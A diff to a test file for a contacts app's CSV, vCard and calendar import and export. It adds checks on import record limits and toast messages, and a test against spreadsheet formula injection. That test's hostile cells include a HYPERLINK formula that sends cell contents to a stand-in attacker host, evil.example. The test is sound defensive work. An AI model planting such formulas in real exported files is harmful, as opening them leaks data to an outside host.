@@ -3,15 +3,18 @@
 import { describe, test } from "node:test";
 import assert from "node:assert/strict";
 import { execFileSync } from "node:child_process";
-import { readFileSync } from "node:fs";
+import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
 import { dirname, join } from "node:path";
 import { fileURLToPath } from "node:url";
 import fc from "fast-check";
 import ICAL from "ical.js";
 import {
-  CSV_COLUMNS, INSERT_BATCH_ROWS, MAX_IMPORT_RECORDS, buildCsvExport, createCalendarMatcher, buildVcardExport, calendarToast, escapeVcardVal, leftOutSentence, logCalendarHistory,
+  CSV_COLUMNS, INSERT_BATCH_ROWS, MAX_IMPORT_RECORDS, buildCsvExport, createCalendarMatcher, buildVcardExport, calendarToast, escapeVcardVal, importToast, logCalendarHistory,
   mergeIntoBook, parseContactsCsvText, parseIcsEvents, parseVcardText, parseVcardTextInSlices, unescapeVcardVal, unfoldRfcLines
 } from "../../../apps/people/exchange.js";
+import { unzipArchive } from "../../../runtime/docs/doc_io.ts";
+import { convertWithLibreOffice, hasLibreOffice } from "../../helpers/libreoffice.ts";
 import { fullName } from "../../../apps/people/people_model.js";
 import { parseCsv, toCsv } from "./page_sdk.ts";
 
@@ -141,6 +144,47 @@ describe("CSV", () => {
     );
   });
 
+  test("cells a spreadsheet would run as formulas are written as text, LibreOffice reads them so, and an import takes them back as they were", async (t) => {
+    const hostile = ["=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "+1 555 0101", "-2+3", "@SUM(A1)", "\tcmd", "\r=1+1"];
+    const person = { ...maya, firstName: hostile[0], phone: hostile[1], role: hostile[2], organization: hostile[3], city: hostile[4], personalNotes: hostile[5] };
+    const csv = buildCsvExport([person], toCsv);
+    const [back] = parseContactsCsvText(csv, parseCsv);
+    assert.deepEqual([back.firstName, back.phone, back.role, back.organization], hostile.slice(0, 4));
+    assert.deepEqual([back.city, back.personalNotes], ["cmd", "=1+1"], "read back trimmed, as every cell is");
+    if (!hasLibreOffice()) return t.skip("LibreOffice is not installed");
+    const dir = mkdtempSync(join(tmpdir(), "connect-csv-"));
+    try {
+      writeFileSync(join(dir, "connect-directory.csv"), csv);
+      const [xlsx] = await convertWithLibreOffice([join(dir, "connect-directory.csv")], "xlsx", dir);
+      const book = (await unzipArchive(readFileSync(xlsx))).entries;
+      assert.doesNotMatch(book["xl/worksheets/sheet1.xml"].text(), /<f[ >]/, "no cell is a formula");
+      assert.match(book["xl/sharedStrings.xml"].text(), /<t xml:space="preserve">&apos;=HYPERLINK\(/, "the formula is a text");
+    } finally {
+      rmSync(dir, { recursive: true, force: true });
+    }
+  });
+
+  test("a file holding more people or events than one import reads says how many it left out", () => {
+    const rows = 100_000;
+    const csv = ["First Name,Email", ...Array.from({ length: rows }, (_, i) => `P${i},p${i}@x.example`)].join("\n");
+    const vcf = Array.from({ length: 25_000 }, (_, i) => `BEGIN:VCARD\r\nFN:P${i}\r\nEND:VCARD`).join("\r\n");
+    const ics = ["BEGIN:VCALENDAR", ...Array.from({ length: 20_001 }, (_, i) => `BEGIN:VEVENT\r\nSUMMARY:E${i}\r\nEND:VEVENT`), "END:VCALENDAR"].join("\r\n");
+    const cases: Array<[string, () => { length: number; leftOut?: number }, number, number]> = [
+      ["CSV", () => parseContactsCsvText(csv, parseCsv), MAX_IMPORT_RECORDS, rows],
+      ["vCard", () => parseVcardText(vcf), MAX_IMPORT_RECORDS, 25_000],
+      ["calendar", () => parseIcsEvents(ics), MAX_IMPORT_RECORDS, 20_001],
+      ["a small CSV", () => parseContactsCsvText("Email\na@x.example\n,\nb@x.example", parseCsv), 2, 2],
+    ];
+    for (const [label, parse, read, found] of cases) {
+      const records = parse();
+      assert.deepEqual([records.length, records.length + (records.leftOut ?? 0)], [read, found], label);
+    }
+    assert.deepEqual(
+      [importToast({ created: 19_990, enriched: 10 }, 20_000, 100_000), importToast({ created: 2, enriched: 0 }, 2, 2)],
+      ["Imported the first 20,000 of 100,000 contacts. 19,990 new and 10 enriched; one import reads at most 20,000.", "Imported contacts (2 new, 0 enriched)"],
+    );
+  });
+
   test("a header found on a later line, columns by normalised name, leftmost non-empty value", () => {
     const cases: Array<[string, Array<Record<string, string>>]> = [
       ["Exported contacts\n\nFirst Name,Last Name,E-mail Address\nAda,Lovelace,ada@example.com", [{ firstName: "Ada", lastName: "Lovelace", email: "ada@example.com" }]],
@@ -260,9 +304,23 @@ describe("calendar history", () => {
     assert.equal(contacts[0].lastTouchIso, "2026-11-20T15:00:00.000Z");
     assert.equal(contacts[1].lastTouchIso, "2026-12-30T10:00:00.000Z", "an older event leaves the last touch");
     assert.deepEqual(rows.written.filter((w) => w[0] === "update").map((w) => w[1]), ["contacts/c1"]);
-    assert.equal(await logCalendarHistory(contacts, moments, parseIcsEvents(text), rows.any, NOW_ISO), 0, "the same file again logs nothing");
+    const skipped = { logged: 0, nobody: 0 };
+    assert.equal(await logCalendarHistory(contacts, moments, parseIcsEvents(text), rows.any, NOW_ISO, skipped), 0, "the same file again logs nothing");
+    assert.deepEqual(skipped, { logged: 2, nobody: 3 }, "the two logged before, and the call with Al, the dentist and the event without summary");
     assert.equal(moments.length, 2);
-    assert.deepEqual([0, 1, 2].map(calendarToast), ["No matching people found in calendar events", "Logged 1 calendar moment to matching people", "Logged 2 calendar moments to matching people"]);
+    assert.deepEqual([0, 1, 2].map((n) => calendarToast(n)), ["No matching people found in calendar events", "Logged 1 calendar moment to matching people", "Logged 2 calendar moments to matching people"]);
+    assert.deepEqual(
+      [
+        calendarToast(0, skipped),
+        calendarToast(1, { logged: 1, nobody: 0 }),
+        calendarToast(0, { logged: 0, nobody: 4 }, { read: 20_000, found: 20_001 }),
+      ],
+      [
+        "No new calendar moments: skipped 2 already logged and 3 naming nobody in the book",
+        "Logged 1 calendar moment to matching people; skipped 1 already logged",
+        "No matching people found in calendar events; read the first 20,000 of 20,001 events",
+      ],
+    );
   });
 
   test("an event without a date logs at the current time; an event naming nobody logs nothing", async () => {
@@ -296,18 +354,17 @@ describe("a file past the record bound", () => {
   const vcards = Array.from({ length: past }, (_, i) => `BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Person ${i}\r\nEND:VCARD`).join("\r\n");
   const csv = "First Name,Email\n" + Array.from({ length: past }, (_, i) => `P${i},p${i}@example.com`).join("\n");
   const ics = "BEGIN:VCALENDAR\r\n" + Array.from({ length: past }, (_, i) => `BEGIN:VEVENT\r\nUID:e${i}\r\nSUMMARY:Coffee ${i}\r\nEND:VEVENT`).join("\r\n") + "\r\nEND:VCALENDAR\r\n";
-  const cases: Array<[string, () => Promise<any> | any, string]> = [
-    ["vCard", () => parseVcardText(vcards), "records"],
-    ["vCard in slices", () => parseVcardTextInSlices(vcards, async () => true), "records"],
-    ["CSV", () => parseContactsCsvText(csv, parseCsv), "records"],
-    ["calendar", () => parseIcsEvents(ics), "events"],
+  const cases: Array<[string, () => Promise<any> | any]> = [
+    ["vCard", () => parseVcardText(vcards)],
+    ["vCard in slices", () => parseVcardTextInSlices(vcards, async () => true)],
+    ["CSV", () => parseContactsCsvText(csv, parseCsv)],
+    ["calendar", () => parseIcsEvents(ics)],
   ];
-  test("each reader keeps the first records and counts those it left out, and the sentence says so", async () => {
-    for (const [name, read, noun] of cases) {
+  test("each reader keeps the first records and counts those it left out", async () => {
+    for (const [name, read] of cases) {
       const records = await read();
       assert.deepEqual([records.length, records.leftOut], [MAX_IMPORT_RECORDS, 5], name);
-      assert.equal(leftOutSentence(records, noun), `; the file's last 5 ${noun} were not read: an import reads at most 20,000`, name);
     }
-    assert.equal(leftOutSentence(parseVcardText("BEGIN:VCARD\r\nFN:Ann\r\nEND:VCARD"), "records"), "", "a whole file says nothing more");
+    assert.equal(parseVcardText("BEGIN:VCARD\r\nFN:Ann\r\nEND:VCARD").leftOut, 0, "a whole file leaves nothing out");
   });
 });
